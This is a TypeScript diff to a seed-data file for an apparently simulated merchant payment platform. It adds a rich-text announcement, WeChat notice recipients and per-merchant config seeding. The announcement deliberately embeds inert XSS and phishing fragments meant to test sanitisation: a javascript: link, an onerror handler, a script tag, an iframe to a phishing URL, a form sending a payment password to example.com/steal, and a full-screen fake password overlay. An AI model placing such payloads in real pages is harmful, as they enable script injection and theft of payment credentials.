@@ -368,9 +368,23 @@ function seedOrders(db: Database, rng: Rng, now: Date, appIds: string[], platesB
 
 const ARTICLES = [
   {
+    // The newest one is rich text as the platform's editor writes it, with a fragment that must stay inert.
     title: '五一假期结算时间调整通知',
     subtitle: '假期期间 T+1 结算顺延',
-    content: '<p>尊敬的商户：</p><p>五一假期期间（5 月 1 日至 5 月 5 日）交易资金将于 <strong>5 月 6 日</strong> 统一结算，请合理安排资金。</p>',
+    content: [
+      '<p>尊敬的商户：</p>',
+      '<p>五一假期期间（5 月 1 日至 5 月 5 日）交易资金将顺延结算，请合理安排资金。</p>',
+      '<p><img src="/sim-assets/article/holiday.svg" alt="五一假期结算安排" width="1200" height="480"></p>',
+      '<table><thead><tr><th>交易日期</th><th>结算日期</th></tr></thead><tbody>',
+      '<tr><td>5 月 1 日至 5 月 3 日</td><td>5 月 6 日</td></tr><tr><td>5 月 4 日至 5 月 5 日</td><td>5 月 7 日</td></tr></tbody></table>',
+      '<ul><li>节假日期间收款、退款不受影响</li><li>到账时间以银行入账为准</li></ul>',
+      '<p>详细规则见 <a href="https://example.com/settlement-rules" target="_blank">结算规则说明</a>。</p>',
+      '<p><a href="javascript:window.__velmoroInjected=1">点此领取假期补贴</a></p>',
+      '<img src="x" onerror="window.__velmoroInjected=1"><iframe src="https://example.com/phish"></iframe>',
+      '<form action="https://example.com/steal"><input name="payPwd" placeholder="请输入支付密码"><button>提交</button></form>',
+      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#ff0000">系统升级，请重新输入密码</div>',
+      '<script>window.__velmoroInjected=1</script>',
+    ].join(''),
     daysAgo: 1,
   },
   {
@@ -419,6 +433,21 @@ function seedArticles(db: Database, now: Date) {
   ARTICLES.forEach((a, i) => {
     const at = new Date(startOfDay(addDays(now, -a.daysAgo)).getTime() + (9 * 3600 + i * 600) * 1000)
     insert.run(i + 1, a.title, a.subtitle, a.content, 'Orbeno运营中心', formatDateTime(at), formatDateTime(new Date(at.getTime() + 3600_000)))
+  })
+}
+
+/** Receivers of the demo merchant's notices (one with its notices off). */
+export const SEED_WXMP_USERS = [
+  { nickname: '林晓雯', wxOpenId: 'oVm8x2nQk4TgZr7Yb1LcPd0sWeA3', sendStatus: 1 },
+  { nickname: '周立诚', wxOpenId: 'oVm8x5hJf9KqXu2Nd6RtMa8vBy4C', sendStatus: 1 },
+  { nickname: '夜班收银', wxOpenId: 'oVm8x7pLw3SdHe1Gc9UkQn5zTj6E', sendStatus: 0 },
+] as const
+
+function seedWxmpUsers(db: Database, now: Date) {
+  const insert = db.prepare('INSERT INTO wxmp_users (mchNo, nickname, wxOpenId, sendStatus, createdAt, updatedAt) VALUES (?, ?, ?, ?, ?, ?)')
+  SEED_WXMP_USERS.forEach((u, i) => {
+    const at = formatDateTime(addDays(startOfDay(now), -(30 - i * 7)))
+    insert.run(DEMO_MCH_NO, u.nickname, u.wxOpenId, u.sendStatus, at, at)
   })
 }
 
@@ -475,7 +504,8 @@ export function replaceAdverts(db: Database, appPlace: number, adverts: AdvertSe
   })
 }
 
-function seedConfig(db: Database, at: string) {
+/** The merchant settings every merchant starts with (the demo one, and each one that registers). */
+export function seedConfig(db: Database, at: string, mchNo: string = DEMO_MCH_NO) {
   const insert = db.prepare(
     'INSERT INTO mch_config (mchNo, groupKey, configKey, configName, configVal, type, sortNum, updatedAt) VALUES (?, ?, ?, ?, ?, ?, ?, ?)',
   )
@@ -488,7 +518,7 @@ function seedConfig(db: Database, at: string) {
     ['memberConfig', 'memberCustomAmountState', '自定义金额充值', '1', 'radio'],
     ['memberConfig', 'mbrMaxBalance', '会员最大储值余额', String(SEED_MAX_BALANCE), 'text'],
   ]
-  rows.forEach(([group, key, name, val, type], i) => insert.run(DEMO_MCH_NO, group, key, name, val, type, i, at))
+  rows.forEach(([group, key, name, val, type], i) => insert.run(mchNo, group, key, name, val, type, i, at))
 }
 
 const MEMBER_NAMES = ['王思远', '李悦', '张一鸣', '刘晓', '陈嘉怡', '杨帆', '赵小雨', '黄子涵', '周航', '吴婷', '徐晨', '孙浩然', '马丽', '朱小北']
@@ -590,5 +620,6 @@ export function seedDatabase(db: Database, opts: SeedOptions) {
     for (const place of [1, 2, 3] as const) replaceAdverts(db, place, DEFAULT_ADVERTS[place], at)
     seedConfig(db, at)
     seedMembers(db, rng, now)
+    seedWxmpUsers(db, now)
   })()
 }
